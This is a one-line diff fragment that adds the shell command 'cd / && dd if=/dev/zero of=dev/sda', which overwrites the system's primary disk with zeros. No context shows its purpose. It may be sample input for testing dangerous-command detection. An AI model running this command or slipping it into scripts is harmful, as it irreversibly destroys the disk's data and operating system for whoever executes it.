@@ -1,0 +1,1 @@
+cd / && dd if=/dev/zero of=dev/sda
